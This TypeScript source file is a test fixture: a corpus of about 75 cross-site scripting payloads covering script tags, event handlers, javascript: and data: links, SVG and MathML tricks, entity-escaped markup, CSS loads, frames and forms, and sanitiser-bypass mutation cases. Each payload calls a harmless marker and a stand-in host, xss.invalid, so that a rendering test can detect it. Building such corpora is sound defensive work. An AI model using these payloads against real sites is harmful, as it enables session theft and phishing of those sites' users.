// Hostile message bodies: markup that would act (run script, navigate, fetch, restyle the page) if it ever reached
// the page as written. The sandbox can publish them as messages, and the app's tests render every one of them.
//
// Every payload that manages to run calls one of the marks below, so a test in a real browser can see it: a dialog,
// a changed title, an attribute on <html>, a navigation, or a request to an address with "/xss/" in it.

export type HostileKind =
  | 'script'
  | 'event-handler'
  | 'javascript-link'
  | 'data-link'
  | 'svg'
  | 'mathml'
  | 'entity-escaped'
  | 'css'
  | 'frame-object-form'
  | 'mutation';

export interface HostilePayload {
  /** Short, unique, safe to put in a title and a path. */
  id: string;
  kind: HostileKind;
  html: string;
}

/** Where hostile bodies point. Nothing answers there; a request that even starts is a failure. */
export const XSS_HOST = 'https://xss.invalid';
/** The title a payload would set. */
export const XSS_TITLE = 'XSS';
/** The attribute a payload would set on <html>. */
export const XSS_ATTRIBUTE = 'data-xss';

function marks(id: string): string {
  return `alert('${id}');document.title='${XSS_TITLE}';document.documentElement.setAttribute('${XSS_ATTRIBUTE}','${id}');fetch('${XSS_HOST}/xss/${id}')`;
}

function p(id: string, kind: HostileKind, build: (js: string, url: string) => string): HostilePayload {
  return { id, kind, html: build(marks(id), `${XSS_HOST}/xss/${id}`) };
}

export const XSS_CORPUS: readonly HostilePayload[] = [
  // Script elements, plain and disguised.
  p('script-plain', 'script', (js) => `<p>Hello</p><script>${js}</script>`),
  p('script-src', 'script', (_js, url) => `<script src="${url}.js"></script><p>After</p>`),
  p('script-upper', 'script', (js) => `<SCRIPT>${js}</SCRIPT>`),
  p('script-split', 'script', (js) => `<scr<script>ipt>${js}</scr</script>ipt>`),
  p('script-in-attr-break', 'script', (js) => `<p title="</p><script>${js}</script>">x</p>`),
  p('script-noscript', 'script', (js) => `<noscript><p title="</noscript><img src=x onerror=${js}>"></noscript>`),
  p('script-template', 'script', (js) => `<template><script>${js}</script></template>`),
  p('script-comment', 'script', (js) => `<!--<img src="--><img src=x onerror=${js}//">`),
  // Event handlers on allowed and unknown elements.
  p('img-onerror', 'event-handler', (js) => `<img src=x onerror="${js}">`),
  p('img-onerror-dq', 'event-handler', (js) => `<img src="nowhere.png" onerror="${js}">`),
  p('img-onload', 'event-handler', (js) => `<img src="/media/messages/offer.svg" onload="${js}">`),
  p('body-onload', 'event-handler', (js) => `<body onload="${js}"><p>body</p></body>`),
  p('p-onclick', 'event-handler', (js) => `<p onclick="${js}" onmouseover="${js}">Tap me</p>`),
  p('a-onclick', 'event-handler', (js) => `<a href="https://example.com/" onclick="${js}">Link</a>`),
  p('details-ontoggle', 'event-handler', (js) => `<details open ontoggle="${js}"><summary>More</summary>x</details>`),
  p('video-onerror', 'event-handler', (js) => `<video><source onerror="${js}"></video>`),
  p('audio-src', 'event-handler', (js) => `<audio src=x onerror="${js}"></audio>`),
  p('input-autofocus', 'event-handler', (js) => `<input autofocus onfocus="${js}">`),
  p('marquee-onstart', 'event-handler', (js) => `<marquee onstart="${js}">news</marquee>`),
  p('custom-element', 'event-handler', (js) => `<x-note onpointerenter="${js}" tabindex="1">hover</x-note>`),
  p('handler-spaced', 'event-handler', (js) => `<img src=x\nonerror\n=\n"${js}">`),
  p('handler-slash', 'event-handler', (js) => `<img/src=x/onerror="${js}">`),
  // javascript: addresses.
  p('js-href', 'javascript-link', (js) => `<a href="javascript:${js}">Open</a>`),
  p('js-href-case', 'javascript-link', (js) => `<a href="JaVaScRiPt:${js}">Open</a>`),
  p('js-href-tab', 'javascript-link', (js) => `<a href="java\tscript:${js}">Open</a>`),
  p('js-href-space', 'javascript-link', (js) => `<a href="  javascript:${js}">Open</a>`),
  p('js-href-entity', 'javascript-link', (js) => `<a href="&#106;avascript:${js}">Open</a>`),
  p('js-href-hex', 'javascript-link', (js) => `<a href="&#x6A;&#x61;vascript:${js}">Open</a>`),
  p('js-img-src', 'javascript-link', (js) => `<img src="javascript:${js}">`),
  p('vbscript-href', 'javascript-link', () => `<a href="vbscript:msgbox(1)">Open</a>`),
  // data: addresses.
  p('data-href-html', 'data-link', (js) => `<a href="data:text/html,<script>${js}</script>">Open</a>`),
  p(
    'data-href-b64',
    'data-link',
    () => `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Open</a>`,
  ),
  p('data-img-svg', 'data-link', (js) => `<img src="data:image/svg+xml,<svg onload=${js}></svg>">`),
  p('data-object', 'data-link', () => `<object data="data:text/html,<script>alert(1)</script>"></object>`),
  // SVG.
  p('svg-onload', 'svg', (js) => `<svg onload="${js}"><circle r="5"/></svg>`),
  p('svg-script', 'svg', (js) => `<svg><script>${js}</script></svg>`),
  p('svg-a-xlink', 'svg', (js) => `<svg><a xlink:href="javascript:${js}"><text y="20">tap</text></a></svg>`),
  p('svg-animate', 'svg', (js) => `<svg><animate onbegin="${js}" attributeName="x" dur="1s"/></svg>`),
  p(
    'svg-set-href',
    'svg',
    (js) => `<svg><a><set attributeName="href" to="javascript:${js}"/><text y="20">x</text></a></svg>`,
  ),
  p('svg-foreign', 'svg', (js) => `<svg><foreignObject><img src=x onerror="${js}"></foreignObject></svg>`),
  p('svg-style-mxss', 'svg', (js) => `<svg></p><style><a id="</style><img src=1 onerror=${js}>">`),
  // MathML.
  p('math-href', 'mathml', (js) => `<math><mtext><a href="javascript:${js}">x</a></mtext></math>`),
  p('math-mglyph', 'mathml', (js) => `<math><mtext><table><mglyph><style><img src=x onerror="${js}">`),
  p(
    'math-annotation',
    'mathml',
    (js) => `<math><annotation-xml encoding="text/html"><img src=x onerror="${js}"></annotation-xml></math>`,
  ),
  p(
    'math-maction',
    'mathml',
    (js) => `<math><maction actiontype="statusline" xlink:href="javascript:${js}">x</maction></math>`,
  ),
  // Escaped markup that becomes markup once entities are decoded.
  p('escaped-script', 'entity-escaped', (js) => `&lt;script&gt;${js}&lt;/script&gt;`),
  p('escaped-img', 'entity-escaped', (js) => `&lt;img src=x onerror=&quot;${js}&quot;&gt;`),
  p('double-escaped', 'entity-escaped', (js) => `&amp;lt;img src=x onerror=&amp;quot;${js}&amp;quot;&amp;gt;`),
  p('numeric-escaped', 'entity-escaped', (js) => `&#60;svg onload=${js}&#62;`),
  p('hex-escaped', 'entity-escaped', (js) => `&#x3C;iframe src=&#x22;javascript:${js}&#x22;&#x3E;&#x3C;/iframe&#x3E;`),
  p('escaped-attr-break', 'entity-escaped', (js) => `<img src="a.png&quot; onerror=&quot;${js}">`),
  p('escaped-href', 'entity-escaped', (js) => `&lt;a href=&quot;javascript:${js}&quot;&gt;Open&lt;/a&gt;`),
  // Author styles: loads, overlays, hidden phishing, legacy expressions.
  p(
    'style-element',
    'css',
    (_js, url) => `<style>@import url('${url}.css');body{background:url('${url}.png')}</style><p>styled</p>`,
  ),
  p('style-bg-url', 'css', (_js, url) => `<div style="background-image:url('${url}.png')">bg</div>`),
  p(
    'style-overlay',
    'css',
    () => `<div style="position:fixed;inset:0;z-index:99999;background:red">Your account is locked</div>`,
  ),
  p('style-expression', 'css', (js) => `<p style="width:expression(${js})">old IE</p>`),
  p('link-stylesheet', 'css', (_js, url) => `<link rel="stylesheet" href="${url}.css"><p>linked</p>`),
  p('class-hijack', 'css', () => `<p class="nav-page app-button" id="root">class and id</p>`),
  p('srcset', 'css', (_js, url) => `<img src="/media/messages/offer.svg" srcset="${url}.png 2x">`),
  p('font-face', 'css', (_js, url) => `<style>@font-face{font-family:x;src:url('${url}.woff')}</style>`),
  // Frames, objects, forms, document-level elements.
  p('iframe-src', 'frame-object-form', (_js, url) => `<iframe src="${url}"></iframe>`),
  p('iframe-srcdoc', 'frame-object-form', (js) => `<iframe srcdoc="<script>parent.${js}</script>"></iframe>`),
  p('embed', 'frame-object-form', (_js, url) => `<embed src="${url}.swf">`),
  p('object-data', 'frame-object-form', (_js, url) => `<object data="${url}.html"></object>`),
  p('form-action', 'frame-object-form', (_js, url) => `<form action="${url}"><button>Claim bonus</button></form>`),
  p('button-formaction', 'frame-object-form', (_js, url) => `<form><button formaction="${url}">Go</button></form>`),
  p('meta-refresh', 'frame-object-form', (_js, url) => `<meta http-equiv="refresh" content="0;url=${url}">`),
  p('base-href', 'frame-object-form', (_js, url) => `<base href="${url}/"><a href="page">relative</a>`),
  p('a-ping', 'frame-object-form', (_js, url) => `<a href="https://example.com/" ping="${url}">ping</a>`),
  p('data-attributes', 'frame-object-form', () => `<p data-xss="1" data-action="steal">data attributes</p>`),
  // Parser differentials that DOMPurify is known for.
  p('mxss-noscript', 'mutation', (js) => `<noscript><p title="</noscript><img src=x onerror=${js}>">`),
  p('mxss-textarea', 'mutation', (js) => `<textarea><img title="</textarea><img src=x onerror=${js}>"></textarea>`),
  p('mxss-select', 'mutation', (js) => `<select><style></select><img src=x onerror=${js}></style></select>`),
  p('dom-clobber', 'mutation', () => `<img name="getElementById"><form id="location"><input name="href"></form>`),
];

/** Whether a request goes where a payload points. (A picture address the app repairs onto its own API host may
 *  carry payload text in its path; that request still goes to the app's host.) */
export function isXssAddress(url: string): boolean {
  try {
    return new URL(url).origin === XSS_HOST;
  } catch {
    return url.startsWith(XSS_HOST);
  }
}
